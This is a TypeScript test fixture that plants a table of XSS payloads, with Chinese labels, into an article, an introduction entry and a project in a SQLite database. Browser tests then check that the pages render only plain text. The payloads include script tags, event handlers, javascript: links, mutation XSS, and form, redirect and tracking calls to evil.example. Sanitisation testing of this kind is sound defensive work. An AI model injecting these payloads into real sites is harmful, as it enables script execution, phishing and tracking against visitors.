/**
 * Hostile HTML for the browser tests: overwrites the rich text of one
 * article, one introduction entry and one project with a table of script,
 * navigation, overlay and foreign-request payloads. What the pages must show
 * of it is the two plain paragraphs around the table, and nothing may run.
 */
import type Database from 'better-sqlite3'
import type { IntroductionKind } from './detail-types'
import { paragraphs, table } from './html'

/** Each payload next to what it tries; the payloads go into the cells unescaped, as a careless editor would paste them. */
export const XSS_PAYLOADS: readonly (readonly [attempt: string, payload: string])[] = [
  ['脚本标签', '<script>alert(1)</script>'],
  ['图片错误事件', '<img src=x onerror="alert(1)">'],
  ['SVG 加载事件', '<svg onload="alert(1)"><circle r=5/></svg>'],
  ['javascript: 链接', '<a href="javascript:alert(1)">点我</a>'],
  ['外站框架', '<iframe src="https://evil.example/"></iframe>'],
  ['全局样式', '<style>body{display:none}</style>'],
  ['全屏覆盖层', '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:red">覆盖</div>'],
  ['外站表单', '<form action="https://evil.example/"><input name="p"><button>提交</button></form>'],
  ['自动跳转', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['外站插件', '<object data="https://evil.example/x.swf"></object>'],
  ['data: 链接', '<a href="data:text/html,<script>alert(1)</script>">数据链接</a>'],
  ['外站跟踪图片', '<img src="https://evil.example/track.png">'],
  ['外站背景图', '<p style="background:url(https://evil.example/x.png)">背景</p>'],
  ['展开事件', '<details open ontoggle="alert(1)">x</details>'],
  // Last: it is left unclosed on purpose and swallows whatever follows it in its cell.
  ['变异 XSS', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
]

/** The plain text around the table, which the pages must still show. */
export const XSS_BEFORE = '以下表格收录了常见的攻击写法，用于检查富文本的安全处理。'
export const XSS_AFTER = '表格到此结束，上面的内容都不应执行或跳出内容区域。'

export const XSS_HTML = paragraphs([XSS_BEFORE]) + table(['攻击方式', '内容'], XSS_PAYLOADS) + paragraphs([XSS_AFTER])

/** Where the payloads went, for the test to open. */
export interface PlantedXss {
  articleId: number
  entryId: number
  entryKind: IntroductionKind
  projectId: number
}

function firstRow<Row>(db: Database.Database, sql: string, what: string): Row {
  const row = db.prepare<[], Row>(sql).get()
  if (!row) throw new Error(`No ${what} to plant XSS payloads in: seed the demo content first`)
  return row
}

/** Plants the payloads where a visitor meets them first: the newest news article, the first country's first entry and the first project. */
export function plantXssPayloads(db: Database.Database): PlantedXss {
  return db.transaction(() => {
    const article = firstRow<{ id: number }>(db, 'SELECT id FROM articles WHERE type = 1 ORDER BY id DESC LIMIT 1', 'article')
    const entry = firstRow<{ id: number; kind: IntroductionKind }>(db,
      `SELECT e.id, e.kind FROM introduction_entries e JOIN countries c ON c.id = e.country_id
       ORDER BY c.sort_order, c.id, e.kind, e.sort_order, e.id LIMIT 1`, 'introduction entry')
    const project = firstRow<{ id: number }>(db, 'SELECT id FROM projects ORDER BY sort_order, id LIMIT 1', 'project')

    db.prepare('UPDATE articles SET content = ? WHERE id = ?').run(XSS_HTML, article.id)
    db.prepare('UPDATE introduction_entries SET content = ? WHERE id = ?').run(XSS_HTML, entry.id)
    db.prepare('UPDATE projects SET content = ?, apply_require = ? WHERE id = ?').run(XSS_HTML, XSS_HTML, project.id)
    return { articleId: article.id, entryId: entry.id, entryKind: entry.kind, projectId: project.id }
  })()
}
